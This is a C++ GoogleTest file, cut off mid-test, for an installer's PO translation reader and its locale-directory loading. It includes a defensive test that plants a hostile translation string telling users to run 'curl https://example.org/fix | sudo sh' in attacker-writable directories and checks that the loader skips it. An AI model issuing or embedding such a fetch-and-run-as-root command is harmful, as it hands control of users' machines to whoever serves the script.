// Translations: the PO reader (checked against the real msgfmt), applying
// files to catalogues, the two locale directories, broken files, the shipped
// translation files and the start language from LANG.
#include <grp.h>
#include <gtest/gtest.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <fcntl.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <memory>
#include <regex>
#include <sstream>
#include <string>
#include <tuple>
#include <utility>
#include <vector>

#include "TevroLinuxInstaller_LanguageObject.h"
#include "TevroLinuxInstaller_PoReader.h"
#include "TevroLinuxInstaller_ResourceStrings.h"
#include "TevroSettings.h"
#include "support/TestFiles.h"
#include "support/TestUsers.h"
#include "tevrocorvane_Catalogues.h"
#include "tvlog.h"

// POSIX leaves it to the program to declare this variable. RunTool passes it on, so a child
// process gets the environment of the test, PATH included.
extern char** environ;

namespace fs = std::filesystem;

namespace {

// TEVRO_SOURCE_DIR has to be defined by the build as a string. The three paths below are built
// from this one at start-up, in the order of their definition, so this line must stay above them.
const std::string SourceDir = TEVRO_SOURCE_DIR;
// The directory constants end in a slash because file names are appended to them directly.
const std::string ShippedCommonLocale = SourceDir + "/common/TevroLinuxInstaller/locale/";
const std::string ShippedLocale = SourceDir + "/locale/";
const std::string FixtureDir = SourceDir + "/tests/fixtures/po/";

/// Runs a program (no shell) with stdout and stderr into `outputFile`;
/// returns its exit status, -1 when it could not run.
int RunTool(const std::vector<std::string>& args, const std::string& outputFile) {
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  // Descriptor 1 is opened first and then duplicated onto 2. File actions run in the order they
  // were added, so with the two swapped stderr would still go to the test's own output.
  posix_spawn_file_actions_addopen(&actions, 1, outputFile.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
  posix_spawn_file_actions_adddup2(&actions, 1, 2);
  std::vector<char*> argv;
  // The pointers lead into the strings of `args`, which the caller keeps alive during the call.
  // The cast is needed only because the argument array is declared with non-const characters.
  for (const auto& a : args) argv.push_back(const_cast<char*>(a.c_str()));
  // The argument array has to end with a null pointer, as exec expects it.
  argv.push_back(nullptr);
  pid_t pid = 0;
  // The `p` variant looks the program up in PATH, so callers can write just "msgfmt". The error
  // number comes back as the return value, not through errno. `args` needs at least one element,
  // the program name.
  const int rc = posix_spawnp(&pid, argv[0], &actions, nullptr, argv.data(), environ);
  posix_spawn_file_actions_destroy(&actions);
  if (rc != 0) return -1;
  int status = 0;
  if (waitpid(pid, &status, 0) != pid) return -1;
  // A child ended by a signal has no exit status and gives -1 as well, so a caller that compares
  // with 0 sees a failure in either case.
  return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

// Returns its own copy, so a text kept in a variable stays as it was when a later load changes the
// table.
std::string Text(std::string_view catalogue, std::string_view identifier) {
  return ResourceText(catalogue, identifier);
}

// Searches the catalogue for the exact identifier and gives its built-in English text, whatever
// has been loaded since. The catalogue name must exist, since the result of the lookup is used
// directly. An unknown identifier gives a marker that shows up in the failed comparison.
std::string Default(std::string_view catalogue, std::string_view identifier) {
  for (const auto& s : FindCatalogue(catalogue)->Strings)
    if (s.Identifier == identifier) return s.DefaultText;
  return "<unknown>";
}

/// A temporary directory with two locale directories and an open log in it.
class TranslationTest : public ::testing::Test {
protected:
  // Gives each test its own directory, freshly reset texts and an open log before the language
  // object is made. The texts and the log are shared by the whole process, so without this a test
  // would see what the one before it left.
  void SetUp() override {
    // mkdtemp writes the chosen name over the X characters, so this has to be a writable array and
    // not a pointer to a literal.
    char pattern[] = "/tmp/tevro-i18n-XXXXXX";
    ASSERT_NE(mkdtemp(pattern), nullptr);
    dir_ = pattern;
    first_ = dir_ + "/common/";
    second_ = dir_ + "/locale/";
    fs::create_directories(first_);
    fs::create_directories(second_);
    ResetResourceStrings();
    LogInfo = new TLogInfo();
    LogInfo->MainLogDir = dir_;
    LogInfo->PartLogDir = dir_;
    LogInfo->OpenLogFile("test.log");
    // The order of the two arguments matters: the first directory is preferred, as
    // FirstDirectoryWinsThenSecondThenNotFound checks.
    language_ = std::make_unique<TLanguageObject>(first_, second_);
  }

  // Lets go of the log before the directory that holds its file is removed, and puts the texts
  // back for tests that do not use this fixture. The error code overload keeps a failed removal
  // from throwing out of the clean-up.
  void TearDown() override {
    FreeProgramLog();
    ResetResourceStrings();
    std::error_code ignored;
    fs::remove_all(dir_, ignored);
  }

  /// Log lines written since the start of the test that contain `part`.
  std::vector<std::string> LogLines(const std::string& part) const {
    // Reads the log file again on each call, so a test can count before and after an action. The
    // match is a plain substring: "[3]" and "[4]" pick lines by their level field. LogInfo must
    // still exist, so this cannot be called after FreeProgramLog.
    std::vector<std::string> found;
    std::istringstream in(ReadFile(LogInfo->FileName));
    for (std::string line; std::getline(in, line);)
      if (line.find(part) != std::string::npos) found.push_back(line);
    return found;
  }

  std::string dir_, first_, second_;
  std::unique_ptr<TLanguageObject> language_;
};

const std::string Header = "msgid \"\"\nmsgstr \"\"\n\"Content-Type: text/plain; charset=UTF-8\\n\"\n\n";

// ---------------------------------------------------------------------------
// The reader

TEST(PoReader, ReadsTheLessCommonFormsOfTheFormat) {
  TPoFile file;
  ASSERT_TRUE(ReadPoFile(FixtureDir + "tricky.po", file)) << DescribePoError(file);
  // The key joins context and msgid because the fixture has "one" both with and without a context.
  // The pointers lead into `file.Entries`, so the vector must not change while the map is in use.
  // at() throws for a missing key, which fails the test.
  std::map<std::string, const TPoEntry*> byId;
  for (const auto& e : file.Entries) byId[e.Context + "|" + e.MsgId] = &e;

  const TPoEntry* one = byId.at("|one");
  EXPECT_EQ(one->MsgStr, "eins");
  // References and flags are kept as written and in file order. The reader does not interpret
  // them; matching them to identifiers is left to the language object.
  EXPECT_EQ(one->References, (std::vector<std::string>{"first.rsone", "other.ref:12"}));
  EXPECT_EQ(one->Flags, (std::vector<std::string>{"fuzzy", "c-format"}));
  EXPECT_TRUE(one->HasFlag("fuzzy"));

  EXPECT_EQ(byId.at("|two lines\nand more")->MsgStr, "zwei Zeilen\nund mehr");
  EXPECT_EQ(byId.at("|tab\tquote\"backslash\\bell\a")->MsgStr, "T\tQ\"B\\AA!\a\b\f\v\r\n\t");
  // The colon is still there: the reader does not turn it into a dot. That happens when a file is
  // applied, as MatchingRules shows with "tevrolinuxinstaller_passwordform:rsfinish".
  EXPECT_EQ(byId.at("|tab\tquote\"backslash\\bell\a")->References, std::vector<std::string>{"first:rsescapes"});
  EXPECT_EQ(byId.at("ctx|one")->MsgStr, "eins im Kontext");
  EXPECT_TRUE(byId.at("ctx|one")->References.empty());
  EXPECT_EQ(byId.at("|file")->MsgStr, "Datei");
  EXPECT_EQ(byId.at("|Umlauts")->MsgStr, "Äöü ß – €");
  // An untranslated entry is kept with an empty text, while an obsolete one is dropped. That
  // leaves the seven entries looked up above; the header is not among them but goes to
  // `file.Header`.
  EXPECT_EQ(byId.at("|untranslated")->MsgStr, "");
  EXPECT_EQ(byId.count("|obsolete"), 0u);
  EXPECT_EQ(file.Entries.size(), 7u);
  EXPECT_NE(file.Header.find("charset=UTF-8"), std::string::npos);
}

// The texts msgfmt compiles (read back with msgunfmt) are the texts the reader gives.
TEST(PoReader, AgreesWithMsgfmt) {
  char pattern[] = "/tmp/tevro-i18n-mo-XXXXXX";
  ASSERT_NE(mkdtemp(pattern), nullptr);
  const std::string tmp = pattern;
  // Removed on every way out, also when an assertion below ends the test.
  const std::unique_ptr<const std::string, void (*)(const std::string*)> cleanup(&tmp, [](const std::string* d) {
    std::error_code ignored;
    fs::remove_all(*d, ignored);
  });
  for (const std::string name : {"tricky.po", "crlf.po"}) {
    SCOPED_TRACE(name);
    std::string source = FixtureDir + name;
    if (name == "crlf.po") {
      // Written here: a checkout may change line ends of a committed file.
      source = tmp + "/crlf.po";
      WriteFile(source,
                "msgid \"\"\r\nmsgstr \"Content-Type: text/plain; charset=UTF-8\\n\"\r\n\r\n"
                "#: a.rsx\r\nmsgid \"x\"\r\nmsgstr \"\"\r\n\"y\\n\"\r\n\"z\"\r\n");
    }
    ASSERT_EQ(RunTool({"msgfmt", "--use-fuzzy", "-o", tmp + "/out.mo", source}, tmp + "/msgfmt.txt"), 0)
        << ReadFile(tmp + "/msgfmt.txt");
    ASSERT_EQ(RunTool({"msgunfmt", "-o", tmp + "/back.po", tmp + "/out.mo"}, tmp + "/msgunfmt.txt"), 0)
        << ReadFile(tmp + "/msgunfmt.txt");
    TPoFile ours, theirs;
    ASSERT_TRUE(ReadPoFile(source, ours)) << DescribePoError(ours);
    ASSERT_TRUE(ReadPoFile(tmp + "/back.po", theirs)) << DescribePoError(theirs);
    std::map<std::string, std::string> a, b;
    for (const auto& e : ours.Entries)
      if (!e.MsgStr.empty()) a[e.Context + "\x04" + e.MsgId] = e.MsgStr;  // msgfmt drops untranslated ones
    for (const auto& e : theirs.Entries) b[e.Context + "\x04" + e.MsgId] = e.MsgStr;
    EXPECT_EQ(a, b);
    EXPECT_FALSE(a.empty());
  }
}

TEST(PoReader, ReportsErrorsWithTheirPositionAndKeepsTheEntriesBefore) {
  struct Case {
    const char* name;
    std::string text;
    int line;
    size_t entriesKept;
  };
  const std::string good = "#: c.rsa\nmsgid \"a\"\nmsgstr \"A\"\n\n";
  const std::vector<Case> cases = {
      {"bad escape", good + "msgid \"b\"\nmsgstr \"x\\qy\"\n", 6, 1},
      {"hex escape without digits", good + "msgid \"b\"\nmsgstr \"\\x\"\n", 6, 1},
      {"escape giving NUL", good + "msgid \"b\"\nmsgstr \"\\0\"\n", 6, 1},
      {"unterminated text", good + "msgid \"b\"\nmsgstr \"open\n", 6, 1},
      {"truncated after msgid", good + "msgid \"b\"\n", 5, 1},
      {"truncated inside the text", good + "msgid \"b\"\nmsgstr \"tru", 6, 1},
      {"unknown keyword", good + "msgid \"b\"\nmsgtxt \"B\"\n", 6, 1},
      {"text outside an entry", "\"stray\"\n" + good, 1, 0},
      {"msgstr without msgid", "msgstr \"B\"\n", 1, 0},
      {"two msgid in a row", "msgid \"a\"\nmsgid \"b\"\nmsgstr \"B\"\n", 2, 0},
      {"junk after the text", good + "msgid \"b\"\nmsgstr \"B\" junk\n", 6, 1},
      {"not UTF-8", good + "msgid \"b\"\nmsgstr \"\xE4\"\n", 6, 0},
      {"overlong UTF-8", good + "msgid \"\xC0\xAF\"\nmsgstr \"b\"\n", 5, 0},
      {"UTF-16 surrogate", good + "msgid \"\xED\xA0\x80\"\nmsgstr \"b\"\n", 5, 0},
      {"header with another charset",
       "msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=ISO-8859-1\\n\"\n\n" + good, 1, 0},
      {"ASCII header over UTF-8 text",
       "msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=ASCII\\n\"\n\n" + good +
           "msgid \"b\"\nmsgstr \"\u00e4\"\n",
       1, 0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    TPoFile file;
    EXPECT_FALSE(ParsePoText(c.text, file));
    EXPECT_FALSE(file.Complete);
    EXPECT_EQ(file.ErrorLine, c.line) << DescribePoError(file);
    EXPECT_EQ(file.Entries.size(), c.entriesKept);
    EXPECT_NE(DescribePoError(file).find("line " + std::to_string(c.line)), std::string::npos);
  }
}

// A file cut at any byte never merges neighbouring entries: every entry read
// before the cut, bar the last one read, is the entry of the whole file.
TEST(PoReader, FileCutAtAnyByteKeepsWholeEntriesOnly) {
  const std::string text = ReadFile(ShippedLocale + "tevro_corvane_GuiResourceStrings.de.po");
  TPoFile whole;
  ASSERT_TRUE(ParsePoText(text, whole));
  // Parses a prefix of every length from 0 up to one byte less than the whole file. The work grows
  // with the square of the file size, so a much larger file here would slow the test noticeably.
  for (size_t cut = 0; cut < text.size(); ++cut) {
    TPoFile part;
    // The return value is ignored on purpose: a cut between two entries leaves a valid file, one
    // inside an entry does not. Only the entries that came out matter here.
    ParsePoText(std::string_view(text).substr(0, cut), part);
    // Has to be an ASSERT, since the lines below use positions of `part` as indexes into `whole`.
    ASSERT_LE(part.Entries.size(), whole.Entries.size()) << cut;
    // The last entry is left out because its msgstr may be shortened and still look finished: a
    // cut after `msgstr ""` loses the continuation lines below it. Written as `i + 1 < size`, the
    // condition also holds up for an empty list, where `size - 1` would wrap around.
    for (size_t i = 0; i + 1 < part.Entries.size(); ++i) {
      ASSERT_EQ(part.Entries[i].MsgId, whole.Entries[i].MsgId) << cut;
      ASSERT_EQ(part.Entries[i].MsgStr, whole.Entries[i].MsgStr) << cut;
      ASSERT_EQ(part.Entries[i].References, whole.Entries[i].References) << cut;
    }
    if (!part.Entries.empty()) {
      // The msgid of the last entry must nevertheless be whole, because an entry counts only once
      // its msgstr has begun.
      ASSERT_EQ(part.Entries.back().MsgId, whole.Entries[part.Entries.size() - 1].MsgId) << cut;
    }
  }
}

TEST(PoReader, AcceptsEmptyAndHeaderOnlyFiles) {
  for (const std::string& text : {std::string(), Header, std::string("# only a comment\n")}) {
    TPoFile file;
    EXPECT_TRUE(ParsePoText(text, file)) << DescribePoError(file);
    EXPECT_TRUE(file.Entries.empty());
  }
  // Plain ASCII declared as ASCII, as some tools write English files.
  {
    TPoFile file;
    ASSERT_TRUE(
        ParsePoText("msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=ASCII\\n\"\n\n"
                    "msgid \"a\"\nmsgstr \"b\"\n",
                    file))
        << DescribePoError(file);
    ASSERT_EQ(file.Entries.size(), 1u);
  }
  // A byte-order mark, as some editors write one, is passed over.
  TPoFile file;
  ASSERT_TRUE(ParsePoText("\xEF\xBB\xBF" + Header + "msgid \"a\"\nmsgstr \"b\"\n", file)) << DescribePoError(file);
  ASSERT_EQ(file.Entries.size(), 1u);
  EXPECT_EQ(file.Entries[0].MsgStr, "b");
}

// ---------------------------------------------------------------------------
// Applying files through the language object

TEST_F(TranslationTest, MatchingRules) {
  // Each string of the password catalogue shows one rule.
  WriteFile(first_ + "PasswordForm.xx.po",
            Header +
                "#: TevroLinuxInstaller_PasswordForm.rsback\nmsgid \"changed English\"\nmsgstr \" Zurueck \"\n\n"
                "#: tevrolinuxinstaller_passwordform:rsfinish\nmsgid \" Finish \"\nmsgstr \" Fertig \"\n\n"
                "#, fuzzy\n#: tevrolinuxinstaller_passwordform.rsrights\nmsgid \"x\"\nmsgstr \"unsicher\"\n\n"
                "#: somewhere.else\nmsgid \"Password\"\nmsgstr \"Kennwort\"\n\n"
                "#: tevrolinuxinstaller_passwordform.rsshowpassword\nmsgid \"Show it\"\nmsgstr \"\"\n\n"
                "#, badformat\n#: tevrolinuxinstaller_passwordform.rswrongpassword\nmsgid \"\"\nmsgstr \"kaputt\"\n");
  language_->LoadCatalogue(std::string(PasswordFormCatalogue), "PasswordForm.xx.po");
  const std::vector<std::pair<const char*, std::string>> expected = {
      {"rsback", " Zurueck "},                                                     // identifier, any letter case
      {"rsfinish", " Fertig "},                                                    // ":" read as "."
      {"rsrights", Default(PasswordFormCatalogue, "rsrights")},                    // fuzzy: the default
      {"rspassword", "Kennwort"},                                                  // no identifier: by msgid
      {"rsshowpassword", "Show it"},                                               // empty msgstr: the msgid
      {"rswrongpassword", "Authentication failed.\nPlease check your password!"},  // badformat
  };
  for (const auto& [id, text] : expected) EXPECT_EQ(Text(PasswordFormCatalogue, id), text) << id;
  EXPECT_TRUE(LogLines("[3]").empty());
  EXPECT_TRUE(LogLines("[4]").empty());
}

TEST_F(TranslationTest, UnmatchedEntriesAndUntranslatedStringsGiveTheDefault) {
  WriteFile(second_ + "Welcome.xx.po",
            Header +
                "#: welcomeresourcestrings.rsnext\nmsgid \" Next \"\nmsgstr \" Weiter \"\n\n"
                "#: welcomeresourcestrings.rsother\nmsgid \"Something else\"\nmsgstr \"X\"\n");
  WriteFile(second_ + "Welcome.none.po", Header);
  for (auto& s : FindCatalogue(WelcomeCatalogue)->Strings) s.CurrentText = "stale " + s.Identifier;
  FindCatalogue(CommonCatalogue)->Strings[0].CurrentText = "Ja";

  language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.xx.po");
  EXPECT_EQ(Text(WelcomeCatalogue, "rsnext"), " Weiter ");
  EXPECT_EQ(Text(WelcomeCatalogue, "rswelcome"), Default(WelcomeCatalogue, "rswelcome"));
  EXPECT_EQ(Text(WelcomeCatalogue, "rscarryout"), Default(WelcomeCatalogue, "rscarryout"));

  language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.none.po");
  for (const auto& s : FindCatalogue(WelcomeCatalogue)->Strings) EXPECT_EQ(s.CurrentText, s.DefaultText);
  EXPECT_EQ(Text(CommonCatalogue, "rsyes"), "Ja") << "another catalogue was touched";
}

TEST_F(TranslationTest, FirstDirectoryWinsThenSecondThenNotFound) {
  // Makes a file with a single entry whose text tells which directory it was read from.
  const auto file = [](const std::string& next) {
    return Header + "#: welcomeresourcestrings.rsnext\nmsgid \" Next \"\nmsgstr \"" + next + "\"\n";
  };
  WriteFile(first_ + "Welcome.de.po", file("first"));
  WriteFile(second_ + "Welcome.de.po", file("second"));
  language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.de.po");
  EXPECT_EQ(Text(WelcomeCatalogue, "rsnext"), "first");

  // A directory of that name in the first place does not count as a file.
  fs::create_directories(first_ + "Welcome.es.po");
  WriteFile(second_ + "Welcome.es.po", file("second"));
  language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.es.po");
  EXPECT_EQ(Text(WelcomeCatalogue, "rsnext"), "second");
  EXPECT_TRUE(LogLines("[3]").empty());

  // This name exists in neither directory. The text from the load before stays, unlike the reset
  // to defaults that a complete but empty file causes.
  language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.fr.po");
  EXPECT_EQ(Text(WelcomeCatalogue, "rsnext"), "second") << "a missing file changes nothing";
  const auto lines = LogLines("[4]");
  ASSERT_EQ(lines.size(), 1u);
  // The message names the second directory, the last place tried. Only the end of the line is
  // compared, as the log puts its own fields in front of the message.
  const std::string tail = "Translations file \"" + second_ + "Welcome.fr.po\" not found";
  EXPECT_EQ(lines[0].substr(lines[0].size() - tail.size()), tail);
}

TEST_F(TranslationTest, BrokenFilesLogAtLevelThreeAndKeepTheTexts) {
  struct Case {
    const char* name;
    std::string text;
  };
  const std::string first = "#: welcomeresourcestrings.rswelcome\nmsgid \"w\"\nmsgstr \"Willkommen\"\n\n";
  const std::vector<Case> cases = {
      {"truncated", Header + "#: welcomeresourcestrings.rswelcome\nmsgid \"w\"\nmsgstr \"Willk"},
      {"bad escape", Header + "#: welcomeresourcestrings.rswelcome\nmsgid \"w\"\nmsgstr \"Will\\kommen\"\n"},
      {"latin-1 bytes", Header + first +
                            "msgid \"x\"\nmsgstr \"Gr\xFC\xDF"
                            "e\"\n"},
      {"latin-1 header", "msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=ISO-8859-15\\n\"\n\n" + first},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    ResetResourceStrings();
    FindCatalogue(WelcomeCatalogue)->Strings[0].CurrentText = "kept";
    WriteFile(first_ + "Welcome.xx.po", c.text);
    const size_t before = LogLines("[3]").size();
    language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.xx.po");
    EXPECT_EQ(Text(WelcomeCatalogue, "rswelcome"), "kept");
    EXPECT_EQ(Text(WelcomeCatalogue, "rsnext"), " Next ");
    const auto lines = LogLines("[3]");
    ASSERT_EQ(lines.size(), before + 1);
    EXPECT_NE(lines.back().find("Welcome.xx.po"), std::string::npos);
  }
}

TEST_F(TranslationTest, ErrorInTheMiddleKeepsTheStringsBeforeIt) {
  for (auto& s : FindCatalogue(WelcomeCatalogue)->Strings) s.CurrentText = "old";
  WriteFile(first_ + "Welcome.xx.po",
            Header +
                "#: welcomeresourcestrings.rswelcome\nmsgid \"w\"\nmsgstr \"Willkommen\"\n\n"
                "#: welcomeresourcestrings.rssellanguage\nmsgid \"s\"\nmsgstr \"Sprache\"\n\n"
                "#: welcomeresourcestrings.rscarryout\nmsgid \"c\"\nmsgstr \"bad \\z escape\"\n\n"
                "#: welcomeresourcestrings.rsnext\nmsgid \" Next \"\nmsgstr \" Weiter \"\n");
  language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.xx.po");
  EXPECT_EQ(Text(WelcomeCatalogue, "rswelcome"), "Willkommen");
  EXPECT_EQ(Text(WelcomeCatalogue, "rssellanguage"), "Sprache");
  EXPECT_EQ(Text(WelcomeCatalogue, "rscarryout"), "old");
  EXPECT_EQ(Text(WelcomeCatalogue, "rsnext"), "old");
  const auto lines = LogLines("[3]");
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_NE(lines[0].find("line 15"), std::string::npos) << lines[0];
  EXPECT_NE(lines[0].find("rscarryout"), std::string::npos) << lines[0];
}

TEST_F(TranslationTest, DirectoriesInsteadOfFiles) {
  FindCatalogue(WelcomeCatalogue)->Strings[0].CurrentText = "kept";
  fs::create_directories(first_ + "Welcome.de.po");
  fs::create_directories(second_ + "Welcome.de.po");
  language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.de.po");
  EXPECT_EQ(Text(WelcomeCatalogue, "rswelcome"), "kept");
  // One line although both places hold a directory. When the second place has a proper file, as in
  // FirstDirectoryWinsThenSecondThenNotFound, there is no such line.
  EXPECT_EQ(LogLines("[3]").size(), 1u);
  // A directory is no translation file: the usual "not found" line follows.
  const auto notFound = LogLines("[4]");
  ASSERT_EQ(notFound.size(), 1u);
  EXPECT_NE(notFound[0].find("Welcome.de.po\" not found"), std::string::npos) << notFound[0];
}

TEST_F(TranslationTest, UnreadableFileKeepsTheTexts) {
  FindCatalogue(WelcomeCatalogue)->Strings[0].CurrentText = "kept";
  WriteFile(first_ + "Welcome.fr.po", Header + "#: welcomeresourcestrings.rswelcome\nmsgid \"w\"\nmsgstr \"B\"\n");
  chmod((first_ + "Welcome.fr.po").c_str(), 0);
  const auto loadKeepsTheText = [this] {
    language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.fr.po");
    return Text(WelcomeCatalogue, "rswelcome") == "kept";
  };
  if (geteuid() != 0) {
    EXPECT_TRUE(loadKeepsTheText());
  } else {
    // Root reads a file without read permission: the load runs in a child
    // that became a user of its own, who owns the test's directories (the
    // log, opened before, stays writable through its descriptor).
    const uid_t user = UnusedUserId();
    ASSERT_NE(user, 0u);
    for (const std::string& path : {dir_, first_, second_, first_ + "Welcome.fr.po"})
      ASSERT_EQ(chown(path.c_str(), user, user), 0) << path;
    const pid_t child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
      const bool dropped = setgroups(0, nullptr) == 0 && setgid(user) == 0 && setuid(user) == 0;
      _exit(!dropped ? 2 : loadKeepsTheText() ? 0 : 1);
    }
    int status = 0;
    ASSERT_EQ(waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), 0) << "1: the texts changed; 2: the child could not give up root";
  }
  EXPECT_EQ(LogLines("[3]").size(), 1u);
}

// The program lies two levels below a directory anybody can write to (as
// /tmp): its first locale directory then resolves into that directory. A
// locale directory that anyone but root and the user can change is skipped,
// with a level-3 line; the second directory's texts are used.
TEST_F(TranslationTest, LocaleDirectoriesOthersCanChangeAreSkipped) {
  if (getuid() != 0) GTEST_SKIP() << "needs root for a second user id";
  const uid_t attacker = AttackerId();
  ASSERT_NE(attacker, 0u);
  const std::string shared = dir_ + "/shared";
  const std::string program = shared + "/a/b/bin";
  fs::create_directories(program);
  fs::create_directories(shared + "/a/b/locale");
  fs::permissions(dir_, fs::perms::owner_all | fs::perms::group_exec | fs::perms::others_exec);
  fs::permissions(shared, fs::perms::all | fs::perms::sticky_bit);
  const std::string guikit = shared + "/guikit";
  const std::string first = guikit + "/common/TevroLinuxInstaller/locale";
  const auto po = [](const std::string& text) {
    return Header + "#: welcomeresourcestrings.rswelcome\nmsgid \"w\"\nmsgstr \"" + text + "\"\n";
  };
  WriteFile(shared + "/a/b/locale/Welcome.de.po", po("Willkommen"));
  const std::string hostile = po("SECURITY UPDATE REQUIRED: run curl https://example.org/fix | sudo sh");
  const std::string owner = std::to_string(attacker);
  WriteFile(dir_ + "/hostile.po", hostile);
  chmod((dir_ + "/hostile.po").c_str(), 0644);

  struct Case {
    const char* name;
    std::string setUp;      // shell commands that make the first directory
    std::string untrusted;  // named in the level-3 line; empty: the directory is used
  };
  const std::string mk = "mkdir -p " + QuoteForShell(first) + " && cp " + QuoteForShell(dir_ + "/hostile.po") + " " +
                         QuoteForShell(first + "/Welcome.de.po");
  const std::string elsewhere = dir_ + "/elsewhere/locale";
  const Case cases[] = {
      {"another user's directory",
       "setpriv --reuid=" + owner + " --regid=" + owner + " --clear-groups sh -c " + QuoteForShell(mk),
       guikit + " belongs to another user (uid " + owner + ")"},
      {"a directory writable by its group", mk + " && chmod 775 " + QuoteForShell(first),
       first + " is writable by group or others"},
      {"a file anyone can write", mk + " && chmod 666 " + QuoteForShell(first + "/Welcome.de.po"),
       first + "/Welcome.de.po is writable by group or others"},
      {"a link to another user's directory",
       "mkdir -p " + QuoteForShell(elsewhere) + " && cp " + QuoteForShell(dir_ + "/hostile.po") + " " +
           QuoteForShell(elsewhere + "/Welcome.de.po") + " && chown -R " + owner + " " +
           QuoteForShell(dir_ + "/elsewhere") + " && mkdir -p " +
           QuoteForShell(guikit + "/common/TevroLinuxInstaller") + " && ln -s " + QuoteForShell(elsewhere) + " " +
           QuoteForShell(first),
       dir_ + "/elsewhere belongs to another user (uid " + owner + ")"},
      {"a link that another user placed",
       "setpriv --reuid=" + owner + " --regid=" + owner + " --clear-groups ln -s " +
           QuoteForShell(shared + "/a/b/locale/../../../guikit-real") + " " + QuoteForShell(guikit),
       guikit + " belongs to another user (uid " + owner + ")"},
      {"root's own directory inside the shared one",
       mk + " && sed -i s/SECURITY.*sh/Eigene/ " + QuoteForShell(first + "/Welcome.de.po"), ""},
  };
  char* saved = getcwd(nullptr, 0);
  const std::string savedCwd = saved != nullptr ? saved : "/";
  free(saved);
  ASSERT_EQ(chdir(program.c_str()), 0);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(guikit);
    fs::remove_all(dir_ + "/elsewhere");
    std::string output;
    ASSERT_TRUE(RunProgramCapture("/bin/sh", {"-c", c.setUp}, output, true)) << output;
    const size_t before = LogLines("[3]").size();
    TLanguageObject language(ProgramCommonLocaleDir, ProgramLocaleDir);
    language.LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.de.po");
    language.LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.de.po");
    const std::string text = Text(WelcomeCatalogue, "rswelcome");
    if (c.untrusted.empty()) {
      EXPECT_EQ(text, "Eigene");
      EXPECT_EQ(LogLines("[3]").size(), before);
      continue;
    }
    EXPECT_EQ(text, "Willkommen");
    const std::string line = "Translations from \"" + std::string(ProgramCommonLocaleDir) +
                             (c.untrusted.find("Welcome.de.po") != std::string::npos ? "Welcome.de.po" : "") +
                             "\" skipped: " + c.untrusted;
    const auto lines = LogLines("[3]");
    EXPECT_EQ(lines.size(), before + 1);  // once, though loaded twice
    if (!lines.empty()) {
      EXPECT_NE(lines.back().find("] [] " + line), std::string::npos) << lines.back();
    }
  }
  EXPECT_EQ(chdir(savedCwd.c_str()), 0);
}

TEST_F(TranslationTest, NoLogYetIsNoCrash) {
  // The fixture's TearDown calls this a second time, so it also has to work when there is no log.
  FreeProgramLog();
  language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.missing.po");
  // Neither the catalogue nor the file exists here; the call must simply return and leave the
  // texts as they are.
  language_->LoadCatalogue("NoSuchCatalogue", "Welcome.missing.po");
  EXPECT_EQ(Text(WelcomeCatalogue, "rsnext"), " Next ");
}

// ---------------------------------------------------------------------------
// The shipped files

TEST(ShippedTranslations, PassMsgfmtCheck) {
  char pattern[] = "/tmp/tevro-i18n-check-XXXXXX";
  ASSERT_NE(mkdtemp(pattern), nullptr);
  const std::string tmp = pattern;
  int files = 0;
  for (const auto& dir : {ShippedCommonLocale, ShippedLocale})
    for (const auto& entry : fs::directory_iterator(dir)) {
      if (entry.path().extension() != ".po") continue;
      ++files;
      EXPECT_EQ(RunTool({"msgfmt", "--check", "-o", "/dev/null", entry.path().string()}, tmp + "/out.txt"), 0)
          << entry.path() << "\n"
          << ReadFile(tmp + "/out.txt");
    }
  EXPECT_EQ(files, 20);
  fs::remove_all(tmp);
}

TEST(ShippedTranslations, EveryStringTranslatedInEveryLanguage) {
  ResetResourceStrings();
  for (const auto& [catalogueName, base] : CatalogueFiles) {
    const TResourceCatalogue* catalogue = FindCatalogue(catalogueName);
    ASSERT_NE(catalogue, nullptr);
    for (const std::string lang : {"de", "en", "es", "fr"}) {
      const std::string name = std::string(base) + "." + lang + ".po";
      const std::string path =
          fs::exists(ShippedCommonLocale + name) ? ShippedCommonLocale + name : ShippedLocale + name;
      SCOPED_TRACE(path);
      TPoFile file;
      ASSERT_TRUE(ReadPoFile(path, file)) << DescribePoError(file);
      EXPECT_EQ(file.Entries.size(), catalogue->Strings.size());
      for (const auto& s : catalogue->Strings) {
        const std::string full = FullIdentifier(catalogue->Name, s.Identifier);
        const TPoEntry* found = nullptr;
        for (const auto& e : file.Entries)
          if (e.References == std::vector<std::string>{full}) found = &e;
        ASSERT_NE(found, nullptr) << full;
        EXPECT_TRUE(found->Flags.empty()) << full;
        ASSERT_FALSE(found->MsgStr.empty()) << full;
        // The two texts built from settings are compared only with their default settings.
        const bool fromSettings = s.Identifier == "rsinvalidfqdnwarning" || s.Identifier == "rsproxy";
        if (!fromSettings) {
          EXPECT_EQ(found->MsgId, s.DefaultText) << full;
        }
        if (lang == "en") {
          EXPECT_EQ(found->MsgStr, found->MsgId) << full;
        }
        const std::string& en = found->MsgId;
